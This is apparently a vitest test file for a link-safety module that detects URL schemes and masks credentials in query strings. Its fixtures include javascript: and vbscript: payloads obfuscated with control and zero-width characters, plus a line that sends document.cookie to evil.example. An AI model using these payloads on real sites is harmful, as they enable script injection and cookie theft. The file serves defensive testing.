import { describe, expect, it } from 'vitest';
import { describeLink, isHttpLink, linkScheme, maskCredentials } from './linkSafety';

describe('linkScheme', () => {
  it.each([
    ['https://m.pivra.com/x', 'https'],
    ['HTTP://m.pivra.com', 'http'],
    ['pivra://com.pivra.client/home/main', 'pivra'],
    ['javascript:alert(1)', 'javascript'],
    [' JavaScript:alert(1)', 'javascript'],
    ['java\tscript:alert(1)', 'javascript'],
    ['java\nscr\ript:alert(1)', 'javascript'],
    ['\u0000javascript:alert(1)', 'javascript'],
    ['\u001fjava\u007fscript:alert(1)', 'javascript'],
    ['\u00a0\u3000javascript:alert(1)', 'javascript'],
    ['jav\u200bascript\ufeff:alert(1)', 'javascript'],
    ['\u2028data:text/html,x', 'data'],
    ['vb\u0085script:msgbox(1)', 'vbscript'],
    ['/pages/a/a?x=1:2', ''],
    ['goodsDetail?prdId=1&t=10:00', ''],
    ['portal/home/index.html', ''],
    ['//m.pivra.com/x', ''],
    ['1http://x', ''],
    ['', ''],
  ])('%j has the scheme %j', (url, scheme) => {
    expect(linkScheme(url)).toBe(scheme);
  });

  it('counts only http and https as web links', () => {
    expect(['https://a', '\thttp://a', 'https:a', 'ftp://a', 'pivra://a', '/a'].map(isHttpLink)).toEqual([
      true,
      true,
      true,
      false,
      false,
      false,
    ]);
  });
});

describe('describeLink', () => {
  it.each([
    ['javascript:fetch("//evil.example?c="+document.cookie)', 'javascript:'],
    ['data:text/html;token=SECRET,<script>', 'data:'],
    ['pivra://evil.example/home/main?token=SECRET', 'pivra://evil.example'],
    ['ftp://user:SECRET@files.example:21/a?ticket=T', 'ftp://files.example:21'],
    ['java\tscript://evil.example\\x?sign=S', 'javascript://evil.example'],
    ['/portal/x?sessionid=S', 'a link without a scheme'],
  ])('of %j is %j', (url, description) => {
    expect(describeLink(url)).toBe(description);
  });

  it('keeps a long host short', () => {
    expect(describeLink(`tel://${'a'.repeat(5000)}`)).toHaveLength('tel://'.length + 255);
  });
});

describe('maskCredentials', () => {
  it.each([
    [
      'https://m.pivra.com/portal/activity/index.html?pageId=12&ticket=ST-1-abc&token=t0k',
      'https://m.pivra.com/portal/activity/index.html?pageId=12&ticket=***&token=***',
    ],
    [
      'https://a.example/p?sign=abc&SIGN=def&signature=x&sessionId=s',
      'https://a.example/p?sign=***&SIGN=***&signature=***&sessionId=***',
    ],
    [
      'https://a.example/p?access_token=a&refresh-token=b&CsfrToken=c&loginTicket=d',
      'https://a.example/p?access_token=***&refresh-token=***&CsfrToken=***&loginTicket=***',
    ],
    [
      'https://a.example/p?password=p&pwd=q&client_secret=r&apiKey=k',
      'https://a.example/p?password=***&pwd=***&client_secret=***&apiKey=***',
    ],
    ['https://a.example/p#access_token=a&state=1', 'https://a.example/p#access_token=***&state=1'],
    ['https://a.example/p;jsessionid=ABC?x=1', 'https://a.example/p;jsessionid=***?x=1'],
    ['https://a.example/p?x=1&amp;token=abc', 'https://a.example/p?x=1&amp;token=***'],
    ['https://a.example/p?%74oken=abc', 'https://a.example/p?%74oken=***'],
    ['https://a.example/p?token=&ticket', 'https://a.example/p?token=&ticket'],
    [
      '/pages/rnWebview/rnWebview?url=https%3A%2F%2Fm.pivra.com%2Fx%3FpageId%3D1%26token%3Dabc%26y%3D2',
      '/pages/rnWebview/rnWebview?url=https%3A%2F%2Fm.pivra.com%2Fx%3FpageId%3D1%26token%3D***%26y%3D2',
    ],
    // Names that only look alike keep their values.
    [
      'https://a.example/p?design=1&signal=2&sid=3&code=4&tokens=5',
      'https://a.example/p?design=1&signal=2&sid=3&code=4&tokens=5',
    ],
    ['https://a.example/portal/token/index.html', 'https://a.example/portal/token/index.html'],
  ])('%s', (address, masked) => {
    expect(maskCredentials(address)).toBe(masked);
  });

  it('returns values that are not text unchanged', () => {
    const record = { token: 'x' };
    expect([maskCredentials(undefined), maskCredentials(7), maskCredentials(record)]).toEqual([undefined, 7, record]);
  });
});
